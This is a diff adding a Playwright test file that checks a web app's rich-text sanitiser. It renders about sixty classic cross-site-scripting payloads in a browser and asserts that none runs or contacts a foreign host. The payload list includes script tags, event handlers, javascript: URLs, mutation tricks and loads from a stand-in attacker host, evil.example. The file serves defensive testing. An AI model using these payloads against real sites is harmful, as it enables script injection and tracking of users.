@@ -1,0 +1,195 @@
+import { readFileSync } from 'node:fs'
+import { join } from 'node:path'
+import type { Page } from '@playwright/test'
+import { kitTest as test, expect } from '../support/fixtures.ts'
+import { repoRoot } from '../support/service.ts'
+
+const PICTURE = join(repoRoot, 'app', 'src', 'assets', 'images', 'home', 'notice.png')
+
+// Classic injection payloads, each rendered through the app's rich-text view in real Chromium on a
+// page without a Content-Security-Policy, so that only the sanitiser stands between them and the page.
+// Every payload that could run calls `__pwn()` (or reaches for `alert`, `parent`, a foreign host).
+const PAYLOADS: readonly string[] = [
+  '<script>__pwn()</script>',
+  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
+  '<img src=x onerror=__pwn()>',
+  '<img src="x" onerror="__pwn()">',
+  '<img/src/onerror=__pwn()>',
+  '<img src=`x`onerror=__pwn()>',
+  '<img src=x:alert(1) onerror=eval(src)>',
+  '<svg onload=__pwn()>',
+  '<svg><script>__pwn()</script></svg>',
+  '<svg><animate onbegin=__pwn() attributeName=x dur=1s>',
+  '<svg><set attributeName="onload" to="__pwn()"/></svg>',
+  '<svg><a xlink:href="javascript:__pwn()"><text x="20" y="20">x</text></a></svg>',
+  '<svg><foreignObject><iframe src="javascript:parent.__pwn()"></iframe></foreignObject></svg>',
+  '<svg><style><img src=x onerror=__pwn()></style></svg>',
+  '<svg><image href="https://evil.example/i.png"/></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=__pwn()>',
+  '<math><a xlink:href="javascript:__pwn()">x</a></math>',
+  '<math><mi xlink:href="data:x,<script>__pwn()</script>">x</mi></math>',
+  '<body onload=__pwn()>',
+  '<frameset onload=__pwn()>',
+  '<iframe src="javascript:parent.__pwn()"></iframe>',
+  '<iframe srcdoc="<script>parent.__pwn()</script>"></iframe>',
+  '<iframe src="https://evil.example/"></iframe>',
+  '<a href="javascript:__pwn()">x</a>',
+  '<a href="JaVaScRiPt:__pwn()">x</a>',
+  '<a href="&#106;avascript:__pwn()">x</a>',
+  '<a href="jav&#x09;ascript:__pwn()">x</a>',
+  '<a href=" javascript:__pwn()">x</a>',
+  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd24oKTwvc2NyaXB0Pg==">x</a>',
+  '<a href="vbscript:msgbox(1)">x</a>',
+  '<a href="https://example.com/" onclick="__pwn()">x</a>',
+  '<a href="#" onfocus="__pwn()" autofocus>x</a>',
+  '<object data="javascript:__pwn()"></object>',
+  '<embed src="javascript:__pwn()">',
+  '<form action="javascript:__pwn()"><button>x</button></form>',
+  '<button formaction="javascript:__pwn()">x</button>',
+  '<isindex action=javascript:__pwn() type=image>',
+  '<input autofocus onfocus=__pwn()>',
+  '<details open ontoggle=__pwn()>',
+  '<video><source onerror=__pwn()></video>',
+  '<audio src=x onerror=__pwn()>',
+  '<marquee onstart=__pwn()>x</marquee>',
+  '<div style="background:url(javascript:__pwn())">x</div>',
+  '<div style="width:expression(__pwn())">x</div>',
+  '<div style="background-image:url(https://evil.example/track.png)">x</div>',
+  '<div onmouseover="__pwn()" style="position:fixed;inset:0;z-index:9999">x</div>',
+  '<style>@import "https://evil.example/x.css";</style>',
+  '<link rel=stylesheet href=https://evil.example/x.css>',
+  '<meta http-equiv="refresh" content="0;url=javascript:__pwn()">',
+  '<base href="javascript:__pwn()//">',
+  '<table background="javascript:__pwn()"><tr><td>x</td></tr></table>',
+  '<p><scr<script>ipt>__pwn()</scr</script>ipt></p>',
+  '<<script>__pwn()//<</script>',
+  '<noscript><p title="</noscript><img src=x onerror=__pwn()>">',
+  '<title><img src=x onerror=__pwn()></title>',
+  '<template><img src=x onerror=__pwn()></template>',
+  '<textarea><img src=x onerror=__pwn()></textarea>',
+  '<!--<img src="--><img src=x onerror=__pwn()//">',
+  '<script>/*</script><img src=x onerror=__pwn()>*/',
+  '<x onclick=__pwn()>click</x>',
+  '<div id="richText">clobbered</div><form name="richText"></form>',
+  '<img srcset="https://evil.example/a.png 1x">',
+  '<p style="color:red" onclick="__pwn()">x</p><img src=x onerror=__pwn()',
+]
+
+interface Outcome {
+  canary: string
+  once: string
+  twice: string
+  rendered: string
+  stillOurs: boolean
+}
+
+// The few browser objects the page functions below touch; these tests compile without the DOM types.
+interface BrowserGlobals {
+  __canary: string
+  __pwn(): void
+  richText: { sanitize(html: string): string; render(html: string): Promise<string> }
+  alert(message?: unknown): void
+  open(...args: unknown[]): unknown
+  document: {
+    querySelectorAll(selector: string): ArrayLike<{
+      dispatchEvent(event: unknown): boolean
+      focus?(): void
+    }>
+  }
+  MouseEvent: new (type: string, init: { bubbles: boolean; cancelable: boolean }) => unknown
+  FocusEvent: new (type: string) => unknown
+  setTimeout(fn: () => void, ms: number): void
+}
+
+async function openBench(page: Page, foreign: string[]): Promise<void> {
+  await page.route(
+    (url) => !['127.0.0.1', 'localhost'].includes(url.hostname),
+    (route) => {
+      foreign.push(route.request().url())
+      return route.abort()
+    },
+  )
+  await page.goto('/html.html')
+  await expect(page.locator('body')).toHaveAttribute('data-ready', '1')
+  await page.evaluate(() => {
+    const w = globalThis as unknown as BrowserGlobals
+    w.__canary = 'untouched'
+    w.__pwn = () => (w.__canary = 'touched')
+    w.alert = () => (w.__canary = 'touched')
+    // Links are handed to the link opener, which would open a window: note it instead.
+    w.open = () => null
+  })
+}
+
+async function renderPayload(page: Page, html: string): Promise<Outcome> {
+  return page.evaluate(async (payload) => {
+    const w = globalThis as unknown as BrowserGlobals
+    const once = w.richText.sanitize(payload)
+    const twice = w.richText.sanitize(once)
+    const rendered = await w.richText.render(payload)
+    // Poke everything drawn: taps, hovers, focus, as a member's finger would (a real tap can be
+    // cancelled, which is how a link is kept from navigating the app).
+    const drawn = w.document.querySelectorAll('#rich-text *')
+    for (const element of Array.from(drawn)) {
+      for (const type of ['click', 'mouseover', 'pointerdown']) {
+        element.dispatchEvent(new w.MouseEvent(type, { bubbles: true, cancelable: true }))
+      }
+      element.focus?.()
+      element.dispatchEvent(new w.FocusEvent('focus'))
+    }
+    await new Promise<void>((resolve) => w.setTimeout(resolve, 150))
+    const stillOurs = typeof w.richText.render === 'function'
+    return { canary: w.__canary, once, twice, rendered, stillOurs }
+  }, html)
+}
+
+test('no injected script runs and nothing reaches a foreign host; sanitising twice equals once', async ({
+  page,
+}) => {
+  expect(PAYLOADS.length).toBeGreaterThanOrEqual(50)
+  const foreign: string[] = []
+  await openBench(page, foreign)
+  for (const payload of PAYLOADS) {
+    const outcome = await renderPayload(page, payload)
+    expect.soft(outcome.canary, payload).toBe('untouched')
+    expect.soft(outcome.twice, payload).toBe(outcome.once)
+    expect.soft(outcome.stillOurs, payload).toBe(true)
+    const drawn = outcome.rendered.toLowerCase()
+    expect
+      .soft(drawn, payload)
+      .not.toMatch(/<(script|iframe|object|embed|form|input|button|style|link|meta|base|svg|math)\b/)
+    expect.soft(drawn, payload).not.toMatch(/<[^>]*\son[a-z]+=/)
+    expect.soft(drawn, payload).not.toMatch(/(href|src)="\s*(javascript|data|vbscript):/)
+    expect.soft(drawn, payload).not.toMatch(/position|url\(|expression\(/)
+  }
+  // Let anything that was scheduled land before judging.
+  await page.waitForTimeout(300)
+  expect(await page.evaluate(() => (globalThis as unknown as BrowserGlobals).__canary)).toBe('untouched')
+  expect(foreign).toEqual([])
+})
+
+test('formatting, pictures and links survive; a "//" picture is fetched over https', async ({ page }) => {
+  const foreign: string[] = []
+  await openBench(page, foreign)
+  const pictures: string[] = []
+  await page.route('https://pictures.example/**', (route) => {
+    pictures.push(route.request().url())
+    return route.fulfill({ contentType: 'image/png', body: readFileSync(PICTURE) })
+  })
+  const rendered = await page.evaluate(() =>
+    (globalThis as unknown as BrowserGlobals).richText.render(
+      '<h3>标题</h3><p style="color: red; text-align: center">红色<b>粗体</b></p>' +
+        '<p><a href="https://example.com/help">帮助</a></p><img src="//pictures.example/a.png" alt="图">',
+    ),
+  )
+  expect(rendered).toContain('<h3>标题</h3>')
+  expect(rendered).toMatch(/style="color: red; text-align: center;?"/)
+  expect(rendered).toContain('<b>粗体</b>')
+  await expect(page.locator('#rich-text a')).toHaveText('帮助')
+  await expect(page.locator('#rich-text .common-html__img img')).toHaveAttribute(
+    'src',
+    'https://pictures.example/a.png',
+  )
+  expect(pictures).toEqual(['https://pictures.example/a.png'])
+  expect(foreign).toEqual([])
+})
